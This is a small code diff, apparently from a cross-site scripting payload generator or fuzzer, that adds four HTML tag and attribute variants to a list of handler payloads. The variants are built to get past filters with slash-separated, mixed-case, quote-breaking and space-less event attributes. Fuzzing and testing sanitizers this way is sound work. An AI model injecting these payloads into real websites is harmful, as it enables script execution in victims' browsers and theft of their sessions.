@@ -50,6 +50,10 @@ const HANDLER_TAGS: Array<[string, string]> = [
   ["button", `formaction="javascript:${js}"`],
   ["isindex", `action="javascript:${js}" type=image`],
   ["math", `href="javascript:${js}"`],
+  ["img", `src=x onerror/="${js}"`],
+  ["body", `oNloAd="${js}"`],
+  ["img", `title="a>b" src=x onerror="${js}"`],
+  ["img", `src="x"onerror="${js}"`],
 ];
 
 const WRAPPERS = [
